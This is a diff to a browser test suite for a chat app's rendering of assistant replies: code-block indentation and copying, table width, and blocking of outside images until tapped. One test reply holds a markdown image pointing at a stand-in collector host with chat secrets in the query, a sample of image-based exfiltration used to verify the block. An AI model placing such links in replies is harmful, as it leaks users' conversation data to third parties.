@@ -2,6 +2,8 @@
  * Replies as drawn in the browser: a code block keeps its indentation, scrolls sideways and
  * copies exactly; pictures from anywhere but the connection's server wait for a tap.
  */
+import zlib from 'node:zlib';
+
 import { type AppPage, appSuite, button, eventually, isDisabled, openApp } from './app';
 import { describeBrowser } from './harness';
 import { connectionTo } from './vault';
@@ -18,6 +20,23 @@ function eventStream(text: string): string {
   return chunk({ role: 'assistant', content: text }) + chunk({}, 'stop') + 'data: [DONE]\n\n';
 }
 
+/** Heights of the inline pictures' boxes, once both have loaded. */
+async function boxHeights(page: AppPage['page']): Promise<number[]> {
+  const boxes = page.getByTestId('markdown-image');
+  await eventually(
+    () =>
+      page
+        .locator('img[src^="data:"]')
+        .evaluateAll((imgs) => imgs.filter((i) => (i as HTMLImageElement).complete).length),
+    2,
+  );
+  await page.waitForTimeout(200);
+  const all = await boxes.evaluateAll((els) =>
+    els.map((el) => Math.round(el.getBoundingClientRect().height)),
+  );
+  return all.slice(-2);
+}
+
 const PYTHON = [
   'def total(items):',
   '    result = 0',
@@ -26,6 +45,41 @@ const PYTHON = [
   '',
   '    return result',
 ].join('\n');
+
+/** A one-colour PNG of the given size, as a data address. */
+function pngData(width: number, height: number): string {
+  const crcTable = Array.from({ length: 256 }, (_, n) => {
+    let c = n;
+    for (let k = 0; k < 8; k += 1) c = c & 1 ? 0xedb88320 ^ (c >>> 1) : c >>> 1;
+    return c >>> 0;
+  });
+  const crc = (bytes: Buffer) => {
+    let c = 0xffffffff;
+    for (const b of bytes) c = crcTable[(c ^ b) & 0xff] ^ (c >>> 8);
+    return (c ^ 0xffffffff) >>> 0;
+  };
+  const chunk = (type: string, data: Buffer) => {
+    const body = Buffer.concat([Buffer.from(type, 'ascii'), data]);
+    const out = Buffer.alloc(12 + data.length);
+    out.writeUInt32BE(data.length, 0);
+    body.copy(out, 4);
+    out.writeUInt32BE(crc(body), 8 + data.length);
+    return out;
+  };
+  const header = Buffer.alloc(13);
+  header.writeUInt32BE(width, 0);
+  header.writeUInt32BE(height, 4);
+  header.set([8, 2, 0, 0, 0], 8);
+  const row = Buffer.concat([Buffer.from([0]), Buffer.alloc(width * 3, 0x80)]);
+  const pixels = zlib.deflateSync(Buffer.concat(Array.from({ length: height }, () => row)));
+  const png = Buffer.concat([
+    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
+    chunk('IHDR', header),
+    chunk('IDAT', pixels),
+    chunk('IEND', Buffer.alloc(0)),
+  ]);
+  return `data:image/png;base64,${png.toString('base64')}`;
+}
 
 describeBrowser('replies', () => {
   const suite = appSuite();
@@ -55,7 +109,7 @@ describeBrowser('replies', () => {
 
   test('a Python block keeps its indentation, scrolls sideways and copies exactly', async () => {
     const app = await ask(
-      `Here it is, with \`total\`:\n\n\`\`\`python\n${PYTHON}\n\`\`\`\n\nDone.`,
+      `Here it is, with \`total\`:\n\n\`\`\`python\n${PYTHON}\n\`\`\`\n\n| a | b |\n|---|---|\n| - | 1 |\n\nDone.`,
       ['clipboard-read', 'clipboard-write'],
     );
     const { page } = app;
@@ -81,6 +135,13 @@ describeBrowser('replies', () => {
     expect(scrolled).toBeGreaterThan(0);
     expect(await block.getByText('python', { exact: true }).count()).toBe(1);
 
+    // A narrow table fills the column as wide as the code block does.
+    const widths = await Promise.all(
+      ['markdown-table', 'markdown-code'].map(
+        async (id) => (await page.getByTestId(id).boundingBox())!.width,
+      ),
+    );
+    expect(Math.abs(widths[0] - widths[1])).toBeLessThanOrEqual(2);
     await button(page, '复制代码').click();
     await button(page, '已复制').waitFor();
     expect(await page.evaluate(() => navigator.clipboard.readText())).toBe(PYTHON);
@@ -102,24 +163,41 @@ describeBrowser('replies', () => {
         '![leak](https://collector.test/p.png?q=secret-of-the-chat)',
         '',
         '![other](https://images.elsewhere.test/b.png)',
+        '',
+        `![wide](${pngData(600, 100)})`,
+        '',
+        `![tall](${pngData(300, 600)})`,
       ].join('\n'),
     );
-    const { page, requested } = app;
+    const { page, context, requested } = app;
+    // The outside host answers with a picture (the browser may then keep it), and each
+    // request it gets is counted.
+    const collected: string[] = [];
+    await context.route('https://collector.test/**', (route) => {
+      collected.push(route.request().url());
+      return route.fulfill({
+        contentType: 'image/png',
+        headers: { 'Cache-Control': 'max-age=3600' },
+        body: Buffer.from(pngData(40, 30).split(',')[1], 'base64'),
+      });
+    });
     await page.getByText('collector.test', { exact: true }).waitFor();
     await page.getByText('images.elsewhere.test', { exact: true }).waitFor();
     await eventually(() => requested.some((u) => u === `${server.url}/own.png`), true);
     await page.waitForTimeout(500);
     expect(app.outside).toEqual([]);
+    expect(collected).toEqual([]);
 
     const loads = button(page, '加载图片');
     expect(await loads.count()).toBe(2);
     await loads.first().click();
-    await eventually(() => app.outside, ['https://collector.test/p.png?q=secret-of-the-chat']);
+    await eventually(() => collected, ['https://collector.test/p.png?q=secret-of-the-chat']);
     await page.waitForTimeout(500);
-    expect(app.outside).toHaveLength(1);
+    expect(collected).toHaveLength(1);
+    expect(app.outside).toEqual([]);
     expect(await loads.count()).toBe(1);
-    // The one request outside was asked for: the page is done.
-    app.outside.length = 0;
+    // Pictures fit the column between 120 and 260 high.
+    expect(await boxHeights(page)).toEqual([120, 260]);
     await app.finish();
   });
 });
